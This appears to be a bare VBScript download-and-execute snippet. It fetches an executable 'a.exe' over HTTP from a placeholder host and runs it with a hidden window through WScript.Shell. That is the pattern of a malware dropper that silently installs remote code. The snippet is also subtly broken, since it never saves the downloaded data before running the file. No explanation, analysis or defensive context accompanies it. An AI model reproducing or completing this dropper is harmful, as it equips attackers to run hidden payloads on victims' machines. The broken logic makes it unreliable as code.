Set http = CreateObject("MSXML2.XMLHTTP")
http.Open "GET", "http://files.example.net/a.exe", False
http.Send
Set sh = CreateObject("WScript.Shell")
sh.Run "a.exe", 0
